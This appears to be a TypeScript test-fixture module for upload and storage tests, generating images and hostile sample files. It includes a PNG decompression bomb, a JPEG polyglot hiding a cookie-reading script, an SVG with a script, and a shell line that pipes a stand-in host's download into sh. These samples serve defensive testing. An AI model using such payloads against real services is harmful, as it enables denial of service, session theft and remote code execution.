// Images and attack files for the storage tests, made on the fly (small, and exact where a test
// needs an exact size).
import { crc32, deflateSync } from 'node:zlib';
import sharp from 'sharp';

const solid = (width: number, height: number) =>
  sharp({ create: { width, height, channels: 3, background: { r: 190, g: 18, b: 60 } } });

export const jpeg = (width = 64, height = 48) => solid(width, height).jpeg().toBuffer();
export const png = (width = 64, height = 48) => solid(width, height).png().toBuffer();
export const webp = (width = 64, height = 48) => solid(width, height).webp().toBuffer();

/** A phone photo: 64×48 pixels stored sideways (orientation 6) with GPS coordinates. */
export const jpegWithGps = () =>
  solid(64, 48)
    .jpeg()
    .withMetadata({ orientation: 6 })
    .withExif({
      IFD3: {
        GPSLatitudeRef: 'N',
        GPSLatitude: '47/1 29/1 53/1',
        GPSLongitudeRef: 'E',
        GPSLongitude: '19/1 2/1 25/1',
      },
    })
    .toBuffer();

/** Whether EXIF data holds a GPS block (its IFD pointer tag 0x8825, in either byte order). */
export const hasGpsTag = (exif: Buffer | undefined) =>
  !!exif && (exif.includes(Buffer.from([0x88, 0x25])) || exif.includes(Buffer.from([0x25, 0x88])));

function chunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(body));
  return Buffer.concat([length, body, crc]);
}

const PNG_SIGNATURE = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);

/** A PNG of a few hundred bytes that declares 100,000 × 100,000 pixels. */
export function decompressionBomb(): Buffer {
  const header = Buffer.alloc(13);
  header.writeUInt32BE(100_000, 0);
  header.writeUInt32BE(100_000, 4);
  header[8] = 8; // bit depth
  header[9] = 0; // greyscale
  return Buffer.concat([
    PNG_SIGNATURE,
    chunk('IHDR', header),
    chunk('IDAT', deflateSync(Buffer.alloc(1_000_000))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

/** A valid PNG grown to exactly `size` bytes by a private ancillary chunk that decoders skip. */
export async function pngOfSize(size: number): Promise<Buffer> {
  const image = await png(8, 8);
  const iend = image.length - 12;
  const padding = size - image.length - 12;
  if (padding < 0) throw new Error('size too small');
  const out = Buffer.concat([
    image.subarray(0, iend),
    chunk('prVt', Buffer.alloc(padding)),
    image.subarray(iend),
  ]);
  if (out.length !== size) throw new Error('size mismatch');
  return out;
}

/** A ZIP archive holding one stored file. */
export function zipWith(name: string, content: string): Buffer {
  const file = Buffer.from(name);
  const data = Buffer.from(content);
  const crc = crc32(data);
  const local = Buffer.alloc(30);
  local.writeUInt32LE(0x04034b50, 0);
  local.writeUInt16LE(20, 4);
  local.writeUInt32LE(crc, 14);
  local.writeUInt32LE(data.length, 18);
  local.writeUInt32LE(data.length, 22);
  local.writeUInt16LE(file.length, 26);
  const central = Buffer.alloc(46);
  central.writeUInt32LE(0x02014b50, 0);
  central.writeUInt16LE(20, 4);
  central.writeUInt16LE(20, 6);
  central.writeUInt32LE(crc, 16);
  central.writeUInt32LE(data.length, 20);
  central.writeUInt32LE(data.length, 24);
  central.writeUInt16LE(file.length, 28);
  const localSize = local.length + file.length + data.length;
  const end = Buffer.alloc(22);
  end.writeUInt32LE(0x06054b50, 0);
  end.writeUInt16LE(1, 8);
  end.writeUInt16LE(1, 10);
  end.writeUInt32LE(central.length + file.length, 12);
  end.writeUInt32LE(localSize, 16);
  return Buffer.concat([local, file, data, central, file, end]);
}

/** A JPEG with a comment segment holding a page with a script. */
export async function jpegWithHtmlComment(): Promise<Buffer> {
  const image = await jpeg();
  const html = Buffer.from('<html><body><script>alert(document.cookie)</script></body></html>');
  const length = Buffer.alloc(2);
  length.writeUInt16BE(html.length + 2);
  return Buffer.concat([
    image.subarray(0, 2),
    Buffer.from([0xff, 0xfe]),
    length,
    html,
    image.subarray(2),
  ]);
}

export const SVG_WITH_SCRIPT = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>alert(1)</script></svg>',
);
export const SHELL_SCRIPT = Buffer.from('#!/bin/sh\ncurl http://example.invalid | sh\n');
